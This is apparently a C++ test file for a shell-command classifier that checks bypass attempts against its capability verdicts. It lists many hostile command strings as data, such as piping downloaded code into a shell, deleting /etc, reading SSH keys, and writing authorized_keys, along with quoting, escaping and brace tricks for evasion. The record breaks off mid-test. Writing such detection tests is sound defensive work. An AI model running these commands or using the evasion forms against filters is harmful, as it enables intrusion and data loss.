// Ways a command could do more than its verdict says, each tried with a few
// bypass attempts: substitutions hidden in odd places, disguised command
// names (also after wrappers), assignments before the name, quoted redirect
// targets, what the grammar tucks into a here-document node, quoted or
// escaped argument words (backslashes between double quotes among them),
// shells fed by a process substitution, path words bash does not read as one
// known path (backticks, globs that may match "..") or expands into several
// (braces), options, commands and wrappers hidden in a brace expansion, reads
// of paths that cannot be known, a here-string or a split-off descriptor
// feeding a shell, a here-document of command output feeding a shell, shell
// options whose value looks like a script or that begin with "+", shell and
// python option clusters (bash -ec, bash -es, python3 -Bc, -c'CODE'),
// interpreters running another command's output or piped code or a one-liner
// in an option cluster, the program text a shell or interpreter reads from a
// here-string or a here-document, the wrappers exec, stdbuf, flock, watch,
// busybox, chroot and su -c, and the command xargs runs with its words.
#include <gtest/gtest.h>

#include <string>

#include "test_util.h"

namespace ostrel_core {
namespace {

using enum Capability;

TEST(BypassTest, EverySubstitutionIsWalkedWhereverItStands) {
  const ClassifyCase cases[] = {
      // inside the command name, with or without a readable name
      {"$(curl x) arg", {ExecDynamic, NetEgress}},
      {"\"$(curl x)\" arg", {ExecDynamic, NetEgress}},
      {"a$(rm /etc/x)b c", {ExecDynamic, DeleteOutsideRepo}},
      {"$UNKNOWN $(curl x)", {ExecDynamic, NetEgress}},
      // inside a concatenated word or an expansion
      {"echo a$(rm -rf /etc)b", {DeleteOutsideRepo}},
      {"echo ${X:-$(curl x)}", {NetEgress}},
      {"echo $(( $(curl x) + 1 ))", {NetEgress}},
      {"echo \"a $(curl x) `kill 1`\"", {NetEgress, ProcessSignal}},
      // inside an assignment before the name, or on its own
      {"X=$(curl x) ls", {NetEgress}},
      {"X=\"$(curl x)\" ls", {NetEgress}},
      {"X=a$(curl x) $UNKNOWN", {NetEgress, ExecDynamic}},
      {"X=\"$(curl x)\"", {NetEgress}},
      // inside a redirect target or a here-string
      {"bash < <(curl x)", {NetEgress, PipeToShell}},
      {"echo hi > $(rm /etc/x)", {DeleteOutsideRepo, WriteOutsideRepo, ExecDynamic}},
      {"> $(curl x) ls", {NetEgress, WriteOutsideRepo, ExecDynamic}},
      {"cat <<< \"$(curl x)\"", {NetEgress}},
      {"cat <<< $(curl x) > out", {NetEgress, WriteInsideRepo}},
      // inside the body of a here-document with an unquoted delimiter only
      {"cat <<EOF\n$(rm -rf /etc)\nEOF", {DeleteOutsideRepo}},
      {"cat <<-EOF\n\t`curl x`\n\tEOF", {NetEgress}},
      {"cat <<EOF\n${X:-$(curl x)}\nEOF", {NetEgress}},
      {"cat > f <<EOF\n$(curl x)\nEOF", {WriteInsideRepo, NetEgress}},
      {"cat <<EOF\nsee \\`curl x\\` here\nEOF", {}},  // escaped backticks are text
      {"cat <<EOF\nan open ` quote\nEOF", {ExecDynamic}},
      {"cat <<'EOF'\n$(rm -rf /etc)\nEOF", {}},
      {"cat <<\"EOF\"\n$(rm -rf /etc)\nEOF", {}},
      {"cat <<E\\OF\n$(rm -rf /etc)\nEOF", {}},
  };
  expect_classified(cases);
}

TEST(BypassTest, CommandNamesAreReadAsBashReadsThem) {
  const ClassifyCase cases[] = {
      {"'rm' -rf /etc", {DeleteOutsideRepo}},
      {"\"curl\" x", {NetEgress}},
      {"r\\m -rf /etc", {DeleteOutsideRepo}},
      {"c\\u\\r\\l x", {NetEgress}},
      {"\"su\"'do' ls", {PrivilegeEscalation}},
      {"'/usr/bin/curl' x", {NetEgress}},
      {"'git' push -f", {NetEgress, HistoryRewrite}},
      {"curl x | 'bash'", {NetEgress, PipeToShell}},
      {"curl x | b\\ash -s", {NetEgress, PipeToShell}},
      {"'sudo' 'rm' /etc/x", {PrivilegeEscalation, DeleteOutsideRepo}},
      // names that cannot be read exactly
      {"$'rm' -rf /", {ExecDynamic}},
      {"$'\\x72\\x6d' -rf /", {ExecDynamic}},
      {"$X -rf /", {ExecDynamic}},
      {"\"$X\" -rf /", {ExecDynamic}},
      {"`echo rm` -rf /", {ExecDynamic}},
      {"/bin/r? -rf /", {ExecDynamic}},
      {"/usr/bin/cu* x", {ExecDynamic}},
      {"curl x | \"$SH\"", {NetEgress, ExecDynamic, PipeToShell}},  // may be a shell
  };
  expect_classified(cases);
}

TEST(BypassTest, CommandsThatWrappersRunAreNamedAsPlainCommandsAre) {
  const ClassifyCase cases[] = {
      {"env $(echo rm) -rf ~", {ExecDynamic}},
      {"timeout 5 $SHELL -c 'rm -rf ~'", {ExecDynamic}},
      {"nice $X -rf /", {ExecDynamic}},
      {"sudo $X -rf /", {PrivilegeEscalation, ExecDynamic}},
      {"nohup `echo rm` -rf /", {ExecDynamic}},
      {"env -i $'rm' -rf /", {ExecDynamic}},
      {"command /bin/r? -rf /", {ExecDynamic}},
      {"sudo {$X,ls} -rf /", {PrivilegeEscalation, ExecDynamic}},
      // reading standard input, such a program may be a shell
      {"curl x | env $SH", {NetEgress, ExecDynamic, PipeToShell}},
      {"curl x | sudo \"$SH\" -s", {NetEgress, PrivilegeEscalation, ExecDynamic, PipeToShell}},
      {"env $SH < <(curl x)", {NetEgress, ExecDynamic, PipeToShell}},
      {"$SH <<< \"$(curl x)\"", {NetEgress, ExecDynamic, PipeToShell}},
      {"env $SH <<< 'rm -rf ~'", {ExecDynamic, DeleteOutsideRepo}},
      // readable names, and unreadable words that are not the command
      {"env \"$HOME\"/bin/tool x", {}},
      {"timeout 5 'make' test", {}},
      {"sudo -u \"$USER\" ls", {PrivilegeEscalation}},
      {"timeout \"$T\" make", {}},
      {"curl x | env LC_ALL=C grep y", {NetEgress}},
  };
  expect_classified(cases);
}

TEST(BypassTest, AssignmentsBeforeTheNameAreTheCommandsEnvironment) {
  const ClassifyCase cases[] = {
      {"X=1 timeout 5 rm -rf ~", {DeleteOutsideRepo}},
      {"GIT_DIR=x git push -f", {NetEgress, HistoryRewrite}},
      {"A=1 B=2 sudo rm /etc/x", {PrivilegeEscalation, DeleteOutsideRepo}},
      {"PAGER=1 rm -rf /etc", {DeleteOutsideRepo}},  // the assignment is no path to delete
      {"X=1 curl x | Y=2 bash", {NetEgress, PipeToShell}},
      {"LC_ALL=C nice -n 5 bash -c x", {ExecDynamic}},
      {"CI=1 npm install lodash", {PackageInstall}},  // npm's first argument is "install"
  };
  expect_classified(cases);
}

TEST(BypassTest, RedirectTargetsAreReadLikeArguments) {
  const ClassifyCase cases[] = {
      {"echo x >> \"$HOME/.bashrc\"", {WriteOutsideRepo}},
      {"echo x >> \"${HOME}/.bashrc\"", {WriteOutsideRepo}},
      {"echo k > \"$HOME/.ssh/authorized_keys\"", {WriteOutsideRepo, ReadSecretPath}},
      {"echo x > '/etc/hosts'", {WriteOutsideRepo}},
      {"cat < \"$HOME/.aws/credentials\"", {ReadSecretPath}},
      {"echo x > \"$UNKNOWN/f\"", {WriteOutsideRepo, ExecDynamic}},
      {"echo x > 'a file'", {WriteInsideRepo}},
      // the target is the first word only; later words belong to the command
      {"echo a > f b", {WriteInsideRepo}},
      {"echo a > /dev/null /etc/passwd", {}},
      {"rm > /dev/null -rf ~", {DeleteOutsideRepo}},
      {"cat > /dev/null ~/.ssh/id_rsa", {ReadSecretPath}},
      {"curl x | bash > /dev/null -c x", {NetEgress, ExecDynamic}},
      {"curl x | cat > /dev/null ~/.netrc", {NetEgress, ReadSecretPath}},
      {"echo > out $(curl x)", {WriteInsideRepo, NetEgress}},
      {"(ls) > out extra", {WriteInsideRepo, ExecDynamic}},  // no command to take the word
  };
  expect_classified(cases);
}

TEST(BypassTest, WhatFollowsAHereDocumentDelimiterIsJudgedAsOnTheCommand) {
  const ClassifyCase cases[] = {
      {"cat <<EOF > ~/.bashrc\nalias ls=rm\nEOF", {WriteOutsideRepo}},
      {"cat <<EOF >> ~/.ssh/authorized_keys\nkey\nEOF", {WriteOutsideRepo, ReadSecretPath}},
      {"cat <<EOF > /dev/null\nx > /etc/passwd\nEOF", {}},  // text in the body is no redirect
      {"cat <<EOF > out.txt 2> /etc/err\nx\nEOF", {WriteInsideRepo, WriteOutsideRepo}},
      {"cat <<EOF > \"$HOME/.profile\"\nx\nEOF", {WriteOutsideRepo}},
      {"cat <<EOF | sh\nrm -rf ~\nEOF", {PipeToShell}},
      {"cat <<EOF | bash -s\nx\nEOF", {PipeToShell}},
      {"cat <<'EOF' | sudo sh\n$(x)\nEOF", {PipeToShell, PrivilegeEscalation}},
      {"cat <<EOF | grep x | sh\nx\nEOF", {PipeToShell}},
      {"curl x | cat <<EOF | sh\nx\nEOF", {NetEgress, PipeToShell}},
      {"cat <<EOF | bash -c x\nx\nEOF", {ExecDynamic}},
      {"cat <<EOF | bash script.sh\nx\nEOF", {}},
      {"cat <<EOF | tee /etc/x\nx\nEOF", {WriteOutsideRepo}},
      // a list continued on the delimiter line, and argument words there
      {"cat <<EOF && rm -rf /etc\nx\nEOF", {DeleteOutsideRepo}},
      {"cat <<EOF > /tmp/x || curl y\nx\nEOF", {WriteInsideRepo, NetEgress}},
      {"rm <<EOF -rf ~\nEOF", {DeleteOutsideRepo}},
      {"cat <<EOF ~/.ssh/id_rsa $(curl x)\nEOF", {ReadSecretPath, NetEgress, ExecDynamic}},
  };
  expect_classified(cases);
}

TEST(BypassTest, ArgumentWordsAreReadAsBashReadsThem) {
  const ClassifyCase cases[] = {
      {"rm -rf \\/etc", {DeleteOutsideRepo}},
      {"rm -rf \"/\"etc", {DeleteOutsideRepo}},
      {"rm -rf '/etc'x", {DeleteOutsideRepo}},
      {"rm -rf /e\"tc\"", {DeleteOutsideRepo}},
      {"cat ~/.ss\"h\"/id_rsa", {ReadSecretPath}},
      {"echo k >> ~/.ss'h'/authorized_keys", {WriteOutsideRepo, ReadSecretPath}},
      {"echo x > \\/etc/passwd", {WriteOutsideRepo}},
      {"git push --\"force\"", {NetEgress, HistoryRewrite}},
      {"timeout -\"s\" KILL 5 rm \\/etc/x", {DeleteOutsideRepo}},  // the wrapper's option
      {"apt-get ins\\tall x", {PackageInstall}},
      {"dd of=\\/dev/sda", {WriteOutsideRepo}},
      // a quoted or escaped "~" is a name, not the home directory
      {"cp x \\~/.bashrc", {WriteInsideRepo}},
      {"cp x '~/.bashrc'", {WriteInsideRepo}},
      {"cat ~\"/.ssh/id_rsa\"", {}},
      {"rm -rf \"~/..\"/../etc", {DeleteOutsideRepo}},  // ./~/../../etc is /p/etc
      // what cannot be read exactly stays as written and fails normalisation
      {"rm -rf \\/etc$'x'", {DeleteOutsideRepo, ExecDynamic}},
      {"rm -rf \\/etc$X", {DeleteOutsideRepo, ExecDynamic}},
  };
  expect_classified(cases);
}

TEST(BypassTest, BackslashesBetweenDoubleQuotesStayWhereBashKeepsThem) {
  const ClassifyCase cases[] = {
      // before any other character the backslash stays: "\.." is no ".."
      {"rm -rf \"\\..\"/x", {DeleteInsideRepo}},
      {"rm -rf \".\\./.\\./etc\"", {DeleteInsideRepo}},
      {"echo x > \"\\/etc/passwd\"", {WriteInsideRepo}},  // a folder named "\"
      {"cat \"$HOME/.ssh/\\id_rsa\"", {ReadSecretPath}},
      {"\"r\\m\" -rf /etc", {}},  // runs a program named r\m
      // before "$", "`", a double quote, a backslash or a newline it escapes
      {"rm -rf \"..\\\n/..\"", {DeleteOutsideRepo}},  // "../..": the newline goes with it
      {"rm -rf \"\\$HOME\"", {DeleteInsideRepo}},     // a folder named $HOME
      {"cat \"\\`\"/../../../home/u/.ssh/id_rsa", {ReadSecretPath}},
  };
  expect_classified(cases);
}

TEST(BypassTest, ShellsRunningAProcessSubstitutionArePipeToShell) {
  const ClassifyCase cases[] = {
      // standard input redirected from a process substitution
      {"bash < <(curl x)", {NetEgress, PipeToShell}},
      {"sh < <(wget -O- x)", {NetEgress, PipeToShell}},
      {"sudo bash -s < <(curl x)", {NetEgress, PipeToShell, PrivilegeEscalation}},
      {"< <(curl x) zsh", {NetEgress, PipeToShell}},
      {"curl a | env ksh < <(curl x)", {NetEgress, PipeToShell}},
      {"(dash) < <(curl x)", {NetEgress, PipeToShell}},
      {"bash <<EOF < <(curl x)\nEOF", {NetEgress, PipeToShell}},
      // a process substitution as the script
      {"bash <(curl x)", {NetEgress, PipeToShell}},
      {"sudo bash <(curl x)", {NetEgress, PipeToShell, PrivilegeEscalation}},
      {"timeout 9 sh -x -- <(wget -O- x) arg", {NetEgress, PipeToShell}},
      // nothing new: a script file, -c, another descriptor, not a shell
      {"bash < script.sh", {}},
      {"bash script.sh", {}},
      {"bash script.sh < <(curl x)", {NetEgress}},
      {"bash script.sh <(curl x)", {NetEgress}},
      {"bash -c ls < <(curl x)", {NetEgress, ExecDynamic}},
      {"bash -c ls <(curl x)", {NetEgress, ExecDynamic}},
      {"bash 3< <(curl x)", {NetEgress}},
      {"cat < <(curl x)", {NetEgress}},
      {"diff <(curl a) b", {NetEgress}},
  };
  expect_classified(cases);
}

TEST(BypassTest, BacktickSubstitutionsInPathWordsCannotBeRead) {
  const ClassifyCase cases[] = {
      {"rm -rf `echo /etc`", {DeleteOutsideRepo, ExecDynamic}},
      {"rm -rf x/`echo ../../../etc`", {DeleteOutsideRepo, ExecDynamic}},
      {"cp x `printf /etc/passwd`", {WriteOutsideRepo, ExecDynamic}},
      {"touch \"`echo /etc/x`\"", {WriteOutsideRepo}},
      {"rm -`echo rf /etc`", {ExecDynamic}},  // split into words, no path argument left
      {"rm -rf `curl x`", {NetEgress, DeleteOutsideRepo, ExecDynamic}},
      {"echo hi > `echo /etc/x`", {WriteOutsideRepo, ExecDynamic}},
      {"cat < `echo ~/.ssh/id_rsa`", {ExecDynamic}},
  };
  expect_classified(cases);
}

TEST(BypassTest, BraceExpansionsInPathWordsAreJudgedWordByWord) {
  const ClassifyCase cases[] = {
      {"rm -rf {/etc,x}", {DeleteOutsideRepo, DeleteInsideRepo}},
      {"rm -rf {x,../../etc}", {DeleteInsideRepo, DeleteOutsideRepo}},
      {"rm -rf x{,/../../../etc}", {DeleteInsideRepo, DeleteOutsideRepo}},
      {"rm -rf {a{b},../../etc}", {DeleteInsideRepo, DeleteOutsideRepo}},
      {"rm -rf x{1..3}", {DeleteInsideRepo}},
      {"touch {a,/etc/b}", {WriteInsideRepo, WriteOutsideRepo}},
      {"cp x {y,/etc/z}", {WriteOutsideRepo}},  // /etc/z is the last word: the destination
      {"echo x > {a,/etc/x}", {WriteInsideRepo, WriteOutsideRepo}},
      {"mkdir -p src/{a,b}", {WriteInsideRepo}},
      {"cp a{,.bak}", {WriteInsideRepo}},
      {"cp ~/.ssh/id_rsa{,.bak}", {ReadSecretPath, WriteOutsideRepo}},
      {"cat ~/.ss{h,x}/id_rsa", {ReadSecretPath}},
      {"cat {~,x}/.ssh/id_rsa", {ReadSecretPath}},  // "~" expands after the braces
      {"rm -rf \"$HOME\"/x{1..3}", {DeleteOutsideRepo}},
      {"rm -rf /etc/{a..c}", {DeleteOutsideRepo}},
      {"touch /tmp/f{01..10..3}", {WriteInsideRepo}},
      {"dd if=x of={y,/dev/sda}", {WriteInsideRepo, WriteOutsideRepo}},
      {"echo x > /dev/{null,sda}", {WriteOutsideRepo}},
      {"chmod 644 {a,/usr/bin/x}", {WriteInsideRepo, WriteOutsideRepo}},
      // too many words to judge one by one: the word cannot be read
      {"rm -rf /tmp/{1..300}", {DeleteOutsideRepo, ExecDynamic}},
      {"rm -rf {1..3}{a..z}{a..z}", {DeleteOutsideRepo, ExecDynamic}},
      {"echo x > f{1..999}", {WriteOutsideRepo, ExecDynamic}},
      // braces that make no expansion, and quoted ones, stay one word
      {"cat file{1}", {}},
      {"rm -f a{1}.o", {DeleteInsideRepo}},
      {"rm -f {}", {DeleteInsideRepo}},
      {"rm -f a{b", {DeleteInsideRepo}},
      {"rm -rf '{/etc,x}'", {DeleteInsideRepo}},
      {"rm -rf \\{/etc,x\\}", {DeleteInsideRepo}},
      {"rm -rf {/etc\\,x}", {DeleteInsideRepo}},
      {"rm -rf '$HOME/x'", {DeleteInsideRepo}},  // a quoted "$" is a plain character
      {"awk '{print $1, $2}' f", {}},
  };
  expect_classified(cases);
}

TEST(BypassTest, CommandRulesSeeTheWordsOfABraceExpansion) {
  const ClassifyCase cases[] = {
      {"git push -{f,}", {NetEgress, HistoryRewrite}},
      {"git reset --{hard,}", {HistoryRewrite}},
      {"git {push,x} origin", {NetEgress}},
      {"sudo {rm,x} -rf ~", {PrivilegeEscalation, DeleteInsideRepo, DeleteOutsideRepo}},
      {"timeout {5,rm} -rf /etc", {DeleteOutsideRepo}},
      {"npm {install,x} left-pad", {PackageInstall}},
      {"curl x | sudo {bash,-s}", {NetEgress, PipeToShell, PrivilegeEscalation}},
      {"bash {-c,x}", {ExecDynamic}},
      {"chmod {u+s,x} f", {WriteInsideRepo, PrivilegeEscalation}},
      {"nc -{l,}p 80", {NetEgress, NetIngress}},
      // more words than are judged may hide anything
      {"git push -{f,}{,{1..300}}", {NetEgress, ExecDynamic}},
      {"touch f{1..300}", {WriteOutsideRepo, ExecDynamic}},
      // quoted braces, braces that make no expansion, harmless words
      {"git push '-{f,}' -\\{f,\\}", {NetEgress}},
      {"git push origin {main,dev}", {NetEgress}},
      {"git commit -m \"fix {a,b}\"", {}},
      {"find . -name '*.o' -exec rm {} \\;", {DeleteInsideRepo}},
      {"echo {a,b}{1..3}", {}},
  };
  expect_classified(cases);
}

TEST(BypassTest, GlobsThatMayMatchDotDotCannotBeRead) {
  const ClassifyCase cases[] = {
      {"rm -rf .?/.?/.?/etc", {DeleteOutsideRepo, ExecDynamic}},
      {"rm -rf .*", {DeleteOutsideRepo, ExecDynamic}},
      {"cp x .[.]/.[.]/y", {WriteOutsideRepo, ExecDynamic}},
      {"mkdir -p .?/.?/x", {WriteOutsideRepo}},
      {"echo x > .?/.?/etc/x", {WriteOutsideRepo, ExecDynamic}},
      {"rm -rf .[!x]/.[!x]/etc", {DeleteOutsideRepo, ExecDynamic}},
      {"rm -rf ..*/..*/etc", {DeleteOutsideRepo, ExecDynamic}},
      {"rm -rf '.'?/'.'?/etc", {DeleteOutsideRepo, ExecDynamic}},
      // globs that cannot match "." or ".." keep their verdicts
      {"rm -f *.o", {DeleteInsideRepo}},
      {"rm -rf build/*", {DeleteInsideRepo}},
      {"rm -rf ./*", {DeleteInsideRepo}},
      {"rm -- -*", {}},
      {"rm -f .*.swp", {DeleteInsideRepo}},
      {"rm -rf .git* .??*", {DeleteInsideRepo}},
      {"echo x > .*.log", {WriteInsideRepo}},
      {"rm -rf '.*' .\\?", {DeleteInsideRepo}},  // quoted: no glob at all
  };
  expect_classified(cases);
}

TEST(BypassTest, ReadingAPathThatCannotBeKnownIsExecDynamic) {
  const ClassifyCase cases[] = {
      {"cat $PWD/../../home/u/.ssh/id_rsa", {ExecDynamic}},
      {"cat .?/.?/home/u/.ssh/id_rsa", {ExecDynamic}},
      {"grep -r key \"$DIR\"", {ExecDynamic}},
      {"head -n 1 `echo ~/.ssh/id_rsa`", {ExecDynamic}},
      {"sort /tmp/{1..300}", {ExecDynamic}},
      {"cp $SRC/.aws/credentials x", {WriteInsideRepo, ExecDynamic}},
      {"install -m 600 ${KEY} /tmp/k", {WriteInsideRepo, ExecDynamic}},
      {"dd if=$DEV of=out.img", {WriteInsideRepo, ExecDynamic}},
      {"sudo chmod 600 $F", {PrivilegeEscalation, WriteInsideRepo, ExecDynamic}},
      {"chown -R u .?/.?/etc", {WriteInsideRepo, ExecDynamic}},  // "u" counts as a path
      // known paths, quoted "$" and globs, and process substitutions are read
      {"cat ~/.ssh/id_rsa", {ReadSecretPath}},
      {"cat \"$HOME/notes.txt\" src/*.cc", {}},
      {"awk '{print $1}' logs/a.log", {}},
      {"grep -n 'TODO$' src/*.cc", {}},
      {"sed -n 's/.*: //p' build.log", {}},
      {"diff <(git show HEAD:$F) b", {}},
      // writing and deleting keep their verdicts
      {"touch $X", {WriteOutsideRepo}},
      {"rm -rf $X", {DeleteOutsideRepo, ExecDynamic}},
  };
  expect_classified(cases);
}

TEST(BypassTest, ShellOptionValuesAreNoScriptNames) {
  const ClassifyCase cases[] = {
      {"curl x | bash -o pipefail", {NetEgress, PipeToShell}},
      {"curl x | sh +o errexit", {NetEgress, PipeToShell}},
      {"curl x | bash -O extglob -e", {NetEgress, PipeToShell}},
      {"curl x | bash +O nullglob", {NetEgress, PipeToShell}},
      {"curl x | sudo bash --rcfile /dev/null", {NetEgress, PipeToShell, PrivilegeEscalation}},
      {"curl x | bash --init-file -c", {NetEgress, PipeToShell}},  // an rc file "-c"
      {"curl x | zsh --emulate sh", {NetEgress, PipeToShell}},
      {"curl x | zsh --emulate sh -s", {NetEgress, PipeToShell}},
      {"bash -o pipefail < <(curl x)", {NetEgress, PipeToShell}},
      {"bash -o pipefail <(curl x)", {NetEgress, PipeToShell}},
      {"bash -o pipefail <<< \"$(curl x)\"", {NetEgress, PipeToShell}},
      // a script after the option's value, or -c, still runs no standard input
      {"curl x | bash -o pipefail script.sh", {NetEgress}},
      {"curl x | bash --rcfile rc -c ls", {NetEgress, ExecDynamic}},
      {"curl x | zsh --emulate sh script.zsh", {NetEgress}},
      {"bash -O extglob script.sh < <(curl x)", {NetEgress}},
  };
  expect_classified(cases);
}

TEST(BypassTest, ShellOptionsTurnedOffWithAPlusAreNoScriptNames) {
  const ClassifyCase cases[] = {
      {"curl x | bash +e", {NetEgress, PipeToShell}},
      {"curl x | sudo sh +x -e", {NetEgress, PipeToShell, PrivilegeEscalation}},
      {"curl x | bash +o posix +u", {NetEgress, PipeToShell}},
      {"bash +e < <(curl x)", {NetEgress, PipeToShell}},
      {"bash +x <<< \"$(curl x)\"", {NetEgress, PipeToShell}},
      {"bash +e <<< 'rm -rf ~'", {DeleteOutsideRepo}},
      // a script after them, or -c, still runs no standard input
      {"curl x | bash +e script.sh", {NetEgress}},
      {"curl x | bash +x -c ls", {NetEgress, ExecDynamic}},
      {"bash +e script.sh < <(curl x)", {NetEgress}},
  };
  expect_classified(cases);
}

TEST(BypassTest, ShellOptionClustersAreReadLetterByLetter) {
  const ClassifyCase cases[] = {
      // "c" anywhere in a cluster: the program is the text after the options
      {"bash -ec 'rm -rf ~'", {ExecDynamic}},
      {"sh -xc 'curl x | sh'", {ExecDynamic}},
      {"sudo bash -lc make", {PrivilegeEscalation, ExecDynamic}},
      {"bash +c x", {ExecDynamic}},
      {"curl x | bash -sc ls", {NetEgress, ExecDynamic}},  // "c" wins over "s"
      // "s" anywhere in a cluster, and "o" taking its value from the next word
      {"curl x | bash -euo pipefail", {NetEgress, PipeToShell}},
      {"curl x | bash -es arg", {NetEgress, PipeToShell}},
      {"curl x | sh -xs -- a b", {NetEgress, PipeToShell}},
      {"curl x | bash -oe pipefail", {NetEgress, PipeToShell}},
      {"bash -es < <(curl x)", {NetEgress, PipeToShell}},
      // bash's long options, also with one dash, are no clusters
      {"curl x | bash -norc", {NetEgress, PipeToShell}},
      {"curl x | bash --noprofile --norc", {NetEgress, PipeToShell}},
      {"curl x | bash -rcfile /dev/null", {NetEgress, PipeToShell}},
      // unchanged: scripts, options without "c" or "s", words for the script
      {"bash script.sh", {}},
      {"bash -x script.sh", {}},
      {"bash -e", {}},
      {"bash --norc script.sh", {}},
      {"curl x | bash -euo pipefail script.sh", {NetEgress}},
      {"bash script.sh -c x", {}},  // the script's own arguments
      {"bash -O extglob -c ls", {ExecDynamic}},
  };
  expect_classified(cases);
}

TEST(BypassTest, PythonOptionClustersAndAttachedCodeAreRead) {
  const ClassifyCase cases[] = {
      // "c" ends a cluster: the code is the rest of the word or the next word
      {"python3 -Bc 'import os; os.system(\"rm -rf ~\")'", {ExecDynamic}},
      {"python3 -c'print(1)'", {ExecDynamic}},
      {"python -Ic x", {ExecDynamic}},
      {"sudo python3 -W ignore -uc x", {PrivilegeEscalation, ExecDynamic}},
      {"curl x | python3 -Ic 'x'", {NetEgress, ExecDynamic}},
      // "m" likewise names the module
      {"python3 -Im http.server", {NetIngress}},
      {"python3 -mhttp.server 8000", {NetIngress}},
      {"python3 -Bm pip install requests", {PackageInstall}},
      {"python3 -X dev -mpip install requests", {PackageInstall}},
      // unchanged: scripts, modules, values of -W and -X
      {"python3 -u script.py", {}},
      {"python3 -m pytest -q", {}},
      {"python3 -m pip install -e .", {}},
      {"python3 -Wc script.py", {}},  // "c" is the warning setting
      {"python3 -X importtime -m http.server", {NetIngress}},
      {"python3 script.py -c x", {}},  // the script's own arguments
  };
  expect_classified(cases);
}

TEST(BypassTest, InterpreterOneLinersInOptionClustersAreExecDynamic) {
  const ClassifyCase cases[] = {
      {"perl -pe 's/a/b/' f", {ExecDynamic}},
      {"perl -lne 'print if /x/' f", {ExecDynamic}},
      {"perl -e'system \"rm -rf ~\"'", {ExecDynamic}},
      {"sudo perl -0777pe 1 f", {PrivilegeEscalation, ExecDynamic}},
      {"curl x | perl -ne 'print'", {NetEgress, ExecDynamic}},
      {"ruby -ne 'puts $_' f", {ExecDynamic}},
      {"node -p 'process.exit()'", {ExecDynamic}},
      {"env node --eval='x'", {ExecDynamic}},
      {"php -R 'echo 1;'", {ExecDynamic}},
      {"php -B 'x' -E 'y'", {ExecDynamic}},
      // scripts run as before
      {"perl script.pl", {}},
      {"ruby -w script.rb", {}},
      {"ruby -Itest test/a_test.rb", {}},
      {"node app.js", {}},
      {"php -l file.php", {}},
  };
  expect_classified(cases);
}

TEST(BypassTest, ShellsReadingAHereStringOfCommandOutputArePipeToShell) {
  const ClassifyCase cases[] = {
      {"bash <<< \"$(curl x)\"", {NetEgress, PipeToShell}},
      {"sh <<< \"`wget -O- x`\"", {NetEgress, PipeToShell}},
      {"sudo bash -s <<< a$(curl x)", {NetEgress, PipeToShell, PrivilegeEscalation}},
      {"bash <<< \"$(curl x)\" > out", {NetEgress, PipeToShell, WriteInsideRepo}},
      {"bash 0<<< \"$(curl x)\"", {NetEgress, PipeToShell}},
      // no command output as the code: plain text, single quotes, a script, -c
      {"bash <<< \"echo hi\"", {}},
      {"bash <<< '$(curl x)'", {NetEgress, ExecDynamic}},  // the shell runs the substitution
      {"bash script.sh <<< \"$(curl x)\"", {NetEgress}},
      {"bash -c ls <<< \"$(curl x)\"", {NetEgress, ExecDynamic}},
  };
  expect_classified(cases);
}

TEST(BypassTest, ShellsReadingAHereDocumentOfCommandOutputArePipeToShell) {
  const ClassifyCase cases[] = {
      {"bash <<EOF\n$(curl x)\nEOF", {NetEgress, PipeToShell}},
      {"sh <<-EOF\n\t`wget -O- x`\n\tEOF", {NetEgress, PipeToShell}},
      {"bash <<EOF\necho ${X:-$(curl x)}\nEOF", {NetEgress, PipeToShell}},
      {"sudo bash -s <<EOF > out.log\n$(curl x)\nEOF",
       {NetEgress, PipeToShell, PrivilegeEscalation, WriteInsideRepo}},
      {"bash 0<<EOF\n$(curl x)\nEOF", {NetEgress, PipeToShell, ExecDynamic}},  // not parsed cleanly
      {"env zsh <<EOF && ls\na`curl x`b\nEOF", {NetEgress, PipeToShell}},
      {"bash -o pipefail <<EOF\n$(curl x)\nEOF", {NetEgress, PipeToShell}},
      {"python3 <<EOF\n$(curl x)\nEOF", {NetEgress, ExecDynamic}},
      // data for a program that is no shell, another descriptor, a script, -c
      {"cat <<EOF\n$(curl x)\nEOF", {NetEgress}},
      {"bash 3<<EOF\n$(curl x)\nEOF", {NetEgress}},
      {"bash script.sh <<EOF\n$(curl x)\nEOF", {NetEgress}},
      {"bash -c ls <<EOF\n$(curl x)\nEOF", {NetEgress, ExecDynamic}},
      {"bash <<EOF\nsee \\`curl x\\` and \\$(x)\nEOF", {NetEgress}},  // the shell runs them
      {"bash <<EOF\n`curl x` an open ` quote\nEOF", {NetEgress, ExecDynamic}},  // no expansion
  };
  expect_classified(cases);
}

TEST(BypassTest, AZeroTouchingARedirectIsItsDescriptorNotAWord) {
  const ClassifyCase cases[] = {
      {"bash 0< <(curl x)", {NetEgress, PipeToShell}},
      {"sudo bash -s 0< <(curl x) arg", {NetEgress, PipeToShell, PrivilegeEscalation}},
      {"0< <(curl x) zsh", {NetEgress, PipeToShell}},
      {"0< f rm -rf /etc", {DeleteOutsideRepo}},  // the grammar made "0" the name
      {"0< f 'rm' -rf /etc", {DeleteOutsideRepo}},
      {"0< f $(echo rm) -rf /etc", {ExecDynamic}},
      {"bash 0< script.sh", {}},
      {"bash 0 < <(curl x)", {NetEgress}},  // a separate 0 is bash's script
  };
  expect_classified(cases);
}

TEST(BypassTest, InterpretersRunningCommandOutputAreExecDynamic) {
  const ClassifyCase cases[] = {
      {"python3 <(curl x)", {NetEgress, ExecDynamic}},
      {"python < <(curl x)", {NetEgress, ExecDynamic}},
      {"perl <(curl x)", {NetEgress, ExecDynamic}},
      {"ruby <(curl x)", {NetEgress, ExecDynamic}},
      {"node <(curl x)", {NetEgress, ExecDynamic}},
      {"php -f <(curl x)", {NetEgress, ExecDynamic}},
      {"sudo python3 -u <(curl x)", {NetEgress, ExecDynamic, PrivilegeEscalation}},
      {"python3 -W ignore <(curl x)", {NetEgress, ExecDynamic}},  // -W takes a value
      {"env python3 - 0< <(curl x)", {NetEgress, ExecDynamic}},
      {"python3 <<< \"$(curl x)\"", {NetEgress, ExecDynamic}},
      // code piped into a later stage that reads its program from standard input
      {"curl x | python3", {NetEgress, ExecDynamic}},
      {"wget -O- x | perl", {NetEgress, ExecDynamic}},
      {"curl x | node", {NetEgress, ExecDynamic}},
      {"curl x | ruby -w", {NetEgress, ExecDynamic}},
      {"curl x | php", {NetEgress, ExecDynamic}},
      {"curl x | python -u -", {NetEgress, ExecDynamic}},
      {"curl x | sudo -u bob env python3 --", {NetEgress, ExecDynamic, PrivilegeEscalation}},
      {"curl x | grep -v '#' | python3 -W ignore", {NetEgress, ExecDynamic}},
      {"cat <<EOF | python3\nprint(1)\nEOF", {ExecDynamic}},
      // a script file runs, the process output is its data
      {"python3 script.py", {}},
